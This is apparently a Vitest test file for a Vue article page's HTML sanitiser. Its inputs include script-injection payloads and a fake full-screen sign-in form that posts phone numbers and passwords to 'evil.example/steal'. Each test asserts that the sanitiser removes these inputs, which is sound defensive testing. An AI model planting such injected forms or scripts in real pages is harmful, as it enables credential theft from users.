import { describe, expect, it } from 'vitest'
import { createAppStore } from '@/store'
import { openApp } from '../../../test/support/app'
import ArticlePage from './index.vue'

async function open(query: string) {
  const app = await openApp({ pages: { 'pages/custom/index': ArticlePage }, first: `/pages/custom/index${query}`, plugins: [createAppStore()] })
  return app.wrapper.find('[data-route="pages/custom/index"] .article__body')
}

const enc = encodeURIComponent

// Two faults of the test DOM break the sanitiser, which browsers do not have: Node.prototype's nodeName
// getter answers '' for every node, and its node iterator ends at a node that was just removed (so
// nothing after the first dropped element would be checked). Both are put right here, as browsers do them.

describe('article page', () => {
  it('renders the handed-over article without its scripts, handlers or style sheets', async () => {
    const html =
      '<p>赛事<b>通知</b></p><script>window.hacked = 1</script><img src="/a.png" onerror="window.hacked = 2">' +
      '<a href="javascript:alert(1)">x</a><style>body { display: none }</style><iframe src="https://evil.example"></iframe>'
    const body = await open(`?content=${enc(html)}`)
    expect(body.find('p').text()).toBe('赛事通知')
    expect(body.find('script').exists()).toBe(false)
    expect(body.find('style').exists()).toBe(false)
    expect(body.find('iframe').exists()).toBe(false)
    expect(body.find('img').attributes('onerror')).toBeUndefined()
    expect(body.find('a').attributes('href')).toBeUndefined()
    expect((window as unknown as { hacked?: number }).hacked).toBeUndefined()
  })

  it('shows no fake sign-in form from a crafted link: no form controls, no overlay styles, nowhere to post', async () => {
    const html =
      '<div id="fake" style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background: #fff; color: #333">' +
      '<h3>登录</h3><form action="https://evil.example/steal" method="post">' +
      '<input name="mobile" placeholder="请输入手机号码"><input type="password" name="password">' +
      '<select name="x"><option>1</option></select><textarea name="y"></textarea>' +
      '<button type="submit" formaction="https://evil.example/steal2">登录</button></form>' +
      '<p style="POSITION:absolute;Z-INDEX:2;font-size:12px">说明</p><span style="position:fixed">x</span></div>'
    const body = await open(`?content=${enc(html)}`)
    for (const tag of ['form', 'input', 'button', 'select', 'option', 'textarea']) expect(body.find(tag).exists()).toBe(false)
    expect(body.find('[action]').exists() || body.find('[formaction]').exists()).toBe(false)
    const styles = body.findAll('[style]').map((n) => n.attributes('style') ?? '')
    expect(styles.join(';')).not.toMatch(/position|z-index/i)
    expect(body.find('#fake').attributes('style')).toMatch(/background/)
    expect(body.find('span').attributes('style')).toBeUndefined()
    expect(body.find('h3').text()).toBe('登录')
  })

  it('loads pictures lazily behind a loading picture, keeps tables and opens links beside the app', async () => {
    const body = await open(`?content=${enc('<table><tr><td>1</td></tr></table><img src="/a.png"><a href="https://news.example/x">原文</a>')}`)
    const img = body.find('img')
    expect(img.attributes('loading')).toBe('lazy')
    expect(img.classes()).toContain('article__img--loading')
    await img.trigger('load')
    expect(img.classes()).not.toContain('article__img--loading')
    expect(body.find('table').exists()).toBe(true)
    expect(body.find('a').attributes()).toMatchObject({ target: '_blank', rel: 'noopener noreferrer' })
  })

  it.each([
    ['decodes the content once', `?content=${enc('<p>100%25 完成</p>')}`, '<p>100%25 完成</p>'],
    ['stays empty without content', '', ''],
  ])('%s', async (_case, query, html) => {
    expect((await open(query)).element.innerHTML).toBe(html)
  })
})
